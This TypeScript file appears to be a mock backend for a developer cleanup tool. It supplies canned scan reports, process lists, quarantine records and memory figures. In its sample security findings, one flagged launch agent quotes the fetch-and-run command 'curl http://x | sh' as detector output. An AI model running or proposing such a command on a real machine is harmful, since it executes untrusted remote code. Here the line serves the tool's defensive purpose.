// Development-only stand-in for the backend, switched on from the "not running inside KUV"
// banner. It answers with plausible records so the pages can be worked on in a plain browser.
import type { KuvBridge, WindowLabel } from './client';
import type {
  ActiveProcess,
  GuiApp,
  MemoryStats,
  ProcessInspection,
  QuarantineEntry,
  ScanReport,
  SystemMemory,
} from './records';

const MB = 1048576;
const GB = 1073741824;

function sleep(ms: number): Promise<void> {
  return new Promise((resolve) => setTimeout(resolve, ms));
}

const PROCESSES: ActiveProcess[] = [
  proc(4811, 'node', 96.4, 2310.5, 1, 'systemd', 3, true, 'zombie', 1),
  proc(2210, 'rust-analyzer', 12.1, 1402.2, 2100, 'code', 0, false, 'dev_tool', 1),
  proc(2100, 'code', 4.3, 820.7, 1800, 'gnome-shell', 12, false, 'dev_tool', 1),
  proc(3090, 'firefox', 8.8, 640.0, 1800, 'gnome-shell', 9, false, 'memory_heavy', 0),
  proc(5012, 'vite', 1.2, 210.4, 5001, 'bash', 0, false, 'dev_tool', 1),
  proc(990, 'Xorg', 2.4, 96.1, 900, 'gdm', 0, false, 'system', 0),
];

function proc(
  pid: number,
  name: string,
  cpu: number,
  mb: number,
  parent: number,
  parentName: string,
  children: number,
  zombie: boolean,
  category: ActiveProcess['category'],
  caches: number,
): ActiveProcess {
  return {
    pid,
    name,
    cpu_percent: cpu,
    memory_mb: mb,
    parent_pid: parent,
    parent_name: parentName,
    child_count: children,
    is_zombie: zombie,
    category,
    caches_detected: caches,
    start_ticks: 5000000 + pid,
  };
}

function scanReport(): ScanReport {
  const sludge = [
    {
      path: '/home/dev/Projects/old-site/node_modules',
      pattern_type: 'npm_node_modules',
      size_bytes: 412 * MB + 4096,
      size_mb: 412.0,
      rationale:
        'Project inactive for 212 days; node_modules (412.0 MB) is regenerable with npm install.',
    },
    {
      path: '/home/dev/dev/engine/target',
      pattern_type: 'cargo_target',
      size_bytes: 2 * GB + 300 * MB,
      size_mb: 2348.0,
      rationale: 'Large Rust build output (2348.0 MB) in a project untouched for 48 days.',
    },
  ];
  const bytes = sludge.reduce((sum, s) => sum + s.size_bytes, 0);
  return {
    reclaimable_bytes: bytes,
    reclaimable_gb: Math.round((bytes / GB) * 100) / 100,
    zombie_procs_count: 1,
    suspicious_launch_count: 1,
    sludge_items: sludge,
    zombie_items: [
      {
        pid: 4811,
        name: 'node',
        cpu_percent: 96.4,
        memory_mb: 2310.5,
        rationale: "Orphaned worker PID 4811 ('node') running detached with 96.4% CPU for >42m.",
      },
    ],
    security_items: [
      {
        label: 'com.example.updater',
        plist_path: '/home/dev/Library/LaunchAgents/com.example.updater.plist',
        threat_level: 'Suspicious',
        rationale:
          'Interpreter wrapper (Some("/bin/bash")) executing inline or network payload: \'/bin/bash -c curl http://x | sh\'.',
      },
    ],
    kept_sludge_items: [
      {
        path: '/home/dev/Projects/kuv/ui/node_modules',
        pattern_type: 'npm_node_modules',
        size_bytes: 318 * MB,
        size_mb: 318.0,
        rationale: 'Active project (0 days old, dirty worktree). Kept to avoid re-compilation delay.',
        reason: 'dirty worktree',
      },
    ],
    sludge_outside_git: [],
    zombie_targets: [{ pid: 4811, start_ticks: 5123456 }],
  };
}

export function createMockBridge(window: WindowLabel): KuvBridge {
  let scanning = false;
  const vault: QuarantineEntry[] = [
    {
      id: '20250131_091502_node_modules',
      original_path: '/home/dev/Projects/demo/node_modules',
      quarantine_path: '/home/dev/.kuv/quarantine/20250131_091502_node_modules',
      timestamp: '2025-01-31T09:15:02+00:00',
      size_bytes: 318 * MB,
      item_type: 'npm_node_modules',
    },
  ];

  const handlers: Record<string, (args: Record<string, unknown>) => unknown> = {
    async kuv_scan() {
      if (scanning) throw 'A scan operation is already in progress.';
      scanning = true;
      try {
        await sleep(2500);
        return scanReport();
      } finally {
        scanning = false;
      }
    },
    async kuv_sweep() {
      await sleep(1500);
      return { bytes_freed: 412 * MB, gb_freed: 0.4, procs_killed: 1, items_quarantined: 2 };
    },
    close_popout: () => null,
    open_dashboard: () => null,
    kuv_chill_procs: () => 1,
    kuv_trim_memory: () => 'System memory trim requested.',
    kuv_sweep_sludge: () => [412 * MB, 0.4, 1],
    kuv_thaw_process: () => 1,
    kuv_get_gui_apps: (): GuiApp[] => [
      {
        pid: 2100,
        name: 'code',
        display_name: 'code',
        exe_path: '/usr/share/code/code',
        memory_mb: 820.7,
        cpu_percent: 4.3,
      },
      {
        pid: 3411,
        name: 'pycharm',
        display_name: 'pycharm',
        exe_path: null,
        memory_mb: 512.2,
        cpu_percent: 0.4,
      },
    ],
    kuv_activate_app: () => null,
    kuv_chill_process: () => 4,
    async kuv_measure_sludge() {
      await sleep(800);
      const report = scanReport();
      return {
        total_dirs_measured: 3,
        total_bytes_measured: report.reclaimable_bytes,
        total_gb_measured: report.reclaimable_gb,
        items: report.sludge_items,
        kept: report.kept_sludge_items,
        outside_git: report.sludge_outside_git,
      };
    },
    kuv_quarantine_list: () => vault.map((e) => ({ ...e })),
    kuv_inspect_process: (args): ProcessInspection => {
      const found = PROCESSES.find((p) => p.pid === args.pid);
      if (!found) throw `Process PID ${String(args.pid)} not found or has exited.`;
      return {
        pid: found.pid,
        name: found.name,
        exe_path: `/usr/bin/${found.name}`,
        cwd: null,
        cmd_preview: found.name,
        cpu_percent: found.cpu_percent,
        memory_mb: found.memory_mb,
        run_time_secs: 2561,
        parent_pid: found.parent_pid,
        parent_name: found.parent_name,
        child_pids: found.child_count ? [found.pid + 1, found.pid + 2, found.pid + 3] : [],
        child_count: found.child_count ? 3 : 0,
        total_tree_memory_mb: (found.memory_mb ?? 0) + (found.child_count ? 300 : 0),
        associated_caches: [
          {
            path: '/home/dev/.npm/_cacache',
            label: 'Global npm Cache (_cacache)',
            size_bytes: 96 * MB,
            size_mb: 96.0,
            exists: true,
          },
        ],
        total_cache_bytes: 96 * MB,
        total_cache_mb: 96.0,
        recommendations: [
          'Quarantine 1 detected cache file(s) into APFS rollback vault (96.0 MB reclaimable).',
          'Graceful SIGTERM triage with zero permanent deletion guarantee.',
        ],
      };
    },
    kuv_get_memory_stats: (): MemoryStats => ({
      used_gb: 9.4,
      free_gb: 6.6,
      app_resident_mb: 142.3,
      pressure_level: 'Normal',
      top_consumers: PROCESSES.slice(0, 6).map((p) => ({
        pid: p.pid,
        name: p.name,
        cpu_percent: p.cpu_percent,
        memory_mb: p.memory_mb,
        rationale: '',
      })),
    }),
    kuv_quarantine_caches: (args) => {
      const n = Array.isArray(args.paths) ? args.paths.length : 0;
      return [n * 96 * MB, n * 96, n];
    },
    kuv_quarantine_restore: (args) => {
      const index = vault.findIndex((e) => e.id === args.id);
      if (index < 0) throw 'Quarantine ID not found';
      const [entry] = vault.splice(index, 1);
      if (!args.details) return entry!.original_path;
      const unit = entry!.original_path.includes('/systemd/user/')
        ? entry!.original_path.split('/').pop()!
        : null;
      return {
        restored: entry!.original_path,
        unit,
        was_running: unit ? true : null,
        reloaded: unit !== null,
        start_command: unit ? `systemctl --user start ${unit}` : null,
        override: null,
      };
    },
    kuv_quarantine_security: () => 1,
    kuv_security_plan: (args) => {
      const paths = Array.isArray(args.paths) ? (args.paths as string[]) : [];
      return {
        manager: true,
        jobs: paths.map((path) => {
          const unit = path.includes('/systemd/user/') ? path.split('/').pop()! : null;
          // An administrator's entry stays; an entry in the user's own folder turns it off.
          const override = path.startsWith('/etc/xdg/autostart/')
            ? `/home/dev/.config/autostart/${path.split('/').pop()!}`
            : null;
          return { plist_path: path, unit, links: unit ? 1 : 0, folders: 0, running: unit ? true : null, override };
        }),
      };
    },
    kuv_get_quarantine_path: () => '/home/dev/.kuv/quarantine',
    kuv_quarantine_purge: (args) => {
      const ids = Array.isArray(args.ids) ? (args.ids as string[]) : [];
      const purged = ids.filter((id) => vault.some((e) => e.id === id));
      const freed = vault.filter((e) => purged.includes(e.id)).reduce((n, e) => n + e.size_bytes, 0);
      vault.splice(0, vault.length, ...vault.filter((e) => !purged.includes(e.id)));
      const failed = ids
        .filter((id) => !purged.includes(id))
        .map((id) => ({ id, error: 'Quarantine ID not found' }));
      return { purged, bytes_freed: freed, failed };
    },
    kuv_vault_status: () => ({
      path: '/home/dev/.kuv/quarantine',
      items: vault.length,
      size_bytes: vault.reduce((n, e) => n + e.size_bytes, 0),
      manifest: vault.length ? 'ok' : 'missing',
      problem: null,
      set_aside: [],
      unlisted: 0,
    }),
    kuv_vault_recover: () => ({ relisted: 0, unknown: 0, set_aside: null }),
    kuv_get_system_memory: (): SystemMemory => ({
      total_bytes: 24 * GB,
      available_bytes: 17 * GB,
      used_bytes: 7 * GB,
      swap_total_bytes: 2 * GB,
      swap_used_bytes: 0,
    }),
    shell_check_folder: (args) => {
      const typed = String(args.path);
      const path = typed.replace(/^~(?=\/|$)/, '/home/dev');
      return { path, error: path.includes('missing') ? `No such folder: ${typed}` : null };
    },
    shell_pick_folder: () => '/home/dev/Projects',
    kuv_get_active_processes: () =>
      PROCESSES.map((p) => ({
        ...p,
        cpu_percent: Math.round(((p.cpu_percent ?? 0) + Math.random() * 2) * 10) / 10,
      })),
  };

  return {
    window,
    async invoke(cmd, args = {}) {
      const handler = handlers[cmd];
      if (!handler) throw `command ${cmd} not found`;
      await sleep(120);
      return handler(args as Record<string, unknown>);
    },
  };
}
